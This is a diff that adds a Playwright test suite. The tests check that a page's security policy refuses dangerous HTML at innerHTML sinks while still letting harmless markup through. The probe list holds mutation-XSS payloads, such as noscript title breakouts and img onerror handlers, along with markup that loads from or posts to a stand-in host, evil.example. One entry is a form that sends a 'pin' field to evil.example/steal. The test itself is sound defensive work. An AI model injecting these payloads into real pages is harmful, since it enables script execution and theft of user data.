@@ -123,3 +123,66 @@ test.describe("the page policy", () => {
     });
   });
 });
+
+test.describe("strings written as markup", () => {
+  test.use({ policyRefusalsExpected: true });
+
+  // Markup that comes alive in the page although the inert look at it sees nothing running, and
+  // markup that loads, navigates or posts elsewhere.
+  const probes = [
+    '<noscript><p title="</noscript><meta http-equiv=refresh content=0;url=/blank>">x</p></noscript>',
+    '<noscript><p title="</noscript><img src=x onerror=window.ranMarkup=1>"></p></noscript>',
+    "<template><img src=x onerror=window.ranMarkup=1></template>",
+    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+    '<base href="https://evil.example/">',
+    '<link rel="prefetch" href="https://evil.example/track">',
+    '<link rel="stylesheet" href="https://evil.example/s.css">',
+    '<form action="https://evil.example/steal"><input name="pin"></form>',
+    '<iframe src="https://evil.example/"></iframe>',
+    '<IFRAME SRC="/blank"></IFRAME>',
+    '<portal src="https://evil.example/"></portal>',
+    '<fencedframe src="https://evil.example/"></fencedframe>',
+    '<svg><use href="https://evil.example/sprite.svg#x"></use></svg>',
+    '<svg><use xlink:href="/blank/sprite.svg#x"></use></svg>',
+    "<object data=/blank></object>",
+    "<embed src=/blank>",
+    "<noembed><img src=x onerror=window.ranMarkup=1></noembed>",
+    '<xmp><img src=x onerror="window.ranMarkup=1"></xmp>',
+  ];
+
+  test("are refused at a real sink when they could come alive, load or post elsewhere; harmless ones pass", async ({
+    page,
+  }) => {
+    await openApp(page);
+    const outcome = await page.evaluate(async (markups) => {
+      const holder = document.createElement("div");
+      document.body.append(holder);
+      const passed: string[] = [];
+      for (const markup of markups) {
+        try {
+          holder.innerHTML = markup;
+          passed.push(markup);
+        } catch {
+          // refused by the page policy
+        }
+      }
+      const harmless: string[] = [];
+      for (const markup of [
+        '<svg><use href="#local"></use></svg>',
+        '<span class="swiper-pagination-bullet" tabindex="0" role="button"></span>',
+        '<a href="#" class="item-link">row</a>',
+        "<b>a &lt;form&gt; of words</b>",
+      ]) {
+        try {
+          holder.innerHTML = markup;
+        } catch {
+          harmless.push(markup);
+        }
+      }
+      await new Promise((resolve) => setTimeout(resolve, 200));
+      return { passed, harmlessRefused: harmless, ran: (window as unknown as { ranMarkup?: number }).ranMarkup };
+    }, probes);
+    expect(outcome).toEqual({ passed: [], harmlessRefused: [], ran: undefined });
+    expect(new URL(page.url()).pathname).toBe("/");
+  });
+});
